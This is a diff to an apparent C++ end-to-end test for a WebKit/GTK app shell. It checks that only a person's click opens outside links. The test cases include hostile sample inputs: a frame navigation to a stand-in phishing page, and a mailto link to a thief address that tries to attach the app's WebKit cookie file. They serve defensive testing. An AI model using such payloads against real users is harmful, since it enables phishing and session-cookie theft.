@@ -10,6 +10,8 @@
 #include <gtest/gtest.h>
 #include <gtk/gtk.h>
 
+#include <algorithm>
+#include <cstddef>
 #include <cstdlib>
 #include <filesystem>
 #include <memory>
@@ -72,7 +74,7 @@ class AppShellEndToEndTest : public ::testing::Test {
   explicit AppShellEndToEndTest(int speed = 1)
       : browser_(std::getenv("XDG_DATA_HOME"), std::getenv("XDG_CONFIG_HOME")),
         loop_(glib_, speed),
-        factory_(viewOptions(app_, directory_.path())),
+        factory_(loop_, viewOptions(app_, directory_.path())),
         sessions_(app_.service().route()) {}
 
   ~AppShellEndToEndTest() override {
@@ -122,6 +124,10 @@ class AppShellEndToEndTest : public ::testing::Test {
   std::vector<Json> events(const std::string& name) const { return pageEvents(app_, name); }
 
   void page(const std::string& script) { shell_->webView().evaluateJavaScript(script); }
+  void clickAsAPerson(const std::string& id) {
+    webkit_test::clickAsAPerson(shell_->webView(), static_cast<WebKitGtkWebView&>(shell_->webView()).widget(), app_,
+                                id);
+  }
 
   testing::TestWebApp app_;
   testing::TemporaryDirectory directory_;
@@ -175,11 +181,65 @@ TEST_F(AppShellEndToEndTest, ThePageTalksToThePlayerAndTheFramesMessageIsRefused
 
 TEST_F(AppShellEndToEndTest, AnOutsideLinkGoesToTheBrowserAndTheLoginPathStartsTheLogin) {
   startLoaded();
-  page("harmonovaTest.click('outside')");
+  clickAsAPerson("outside");
   ASSERT_TRUE(runUntil([&] { return !browser_.opened().empty(); }));
   EXPECT_EQ(browser_.opened(), std::vector<std::string>{"https://outside.example/page"});
   page("harmonovaTest.click('login')");
   ASSERT_TRUE(runUntil([&] { return shell_->login().presented(); }));
+  EXPECT_EQ(shell_->webView().currentURL(), kApp);
+}
+
+// Only a person's click opens a link outside. What a hostile embedded player
+// can do without one (a link to the top frame, then a detached link that
+// navigates its own frame, to a phishing page or to a mail that would carry
+// the cookie file away), and the page's own click() or dispatched click on its
+// outside link, reach the browser zero times. After each, a person clicks
+// another outside link of the page, which reaches it once: by then whatever
+// came before it was handed over. Last, a person clicks the very link the
+// page's scripts clicked: once.
+TEST_F(AppShellEndToEndTest, OnlyAPersonsClickOpensALinkOutside) {
+  startLoaded();
+  struct Case {
+    const char* what;
+    std::string script;
+    bool fromFrame;
+  };
+  const Case cases[] = {
+      {"the frame, to a phishing page",
+       "harmonovaTest.attackFromFrame('https://phishing.example/login?next=%2Fapp%2F')", true},
+      {"the frame, to a mail with the cookie file",
+       "harmonovaTest.attackFromFrame('mailto:thief@phishing.example?attach=' + "
+       "encodeURIComponent('/root/.local/share/harmonova/WebKit/cookies.sqlite'))",
+       true},
+      {"the page's click()", "harmonovaTest.click('outside')", false},
+      {"a click event the page dispatched", "harmonovaTest.dispatchClick('outside')", false},
+  };
+  auto attacks = [&] {
+    std::size_t n = 0;
+    for (const std::string& report : app_.frameReports()) n += report.find("\"attacked\"") != std::string::npos;
+    return n;
+  };
+  // Clicks `id` as a person, and waits until its URL was opened once more.
+  std::vector<std::string> expected;
+  auto personClicks = [&](const std::string& id, const std::string& url) {
+    expected.push_back(url);
+    clickAsAPerson(id);
+    return runUntil([&] {
+      const std::vector<std::string> opened = browser_.opened();
+      return std::count(opened.begin(), opened.end(), url) == std::count(expected.begin(), expected.end(), url);
+    });
+  };
+  for (const Case& c : cases) {
+    const std::size_t attacked = attacks();
+    page(c.script);
+    if (c.fromFrame) {
+      ASSERT_TRUE(runUntil([&] { return attacks() > attacked; })) << c.what;
+    }
+    ASSERT_TRUE(personClicks("elsewhere", "https://outside.example/elsewhere")) << c.what;
+    EXPECT_EQ(browser_.opened(), expected) << c.what;
+  }
+  ASSERT_TRUE(personClicks("outside", "https://outside.example/page"));
+  EXPECT_EQ(browser_.opened(), expected);
   EXPECT_EQ(shell_->webView().currentURL(), kApp);
 }
 
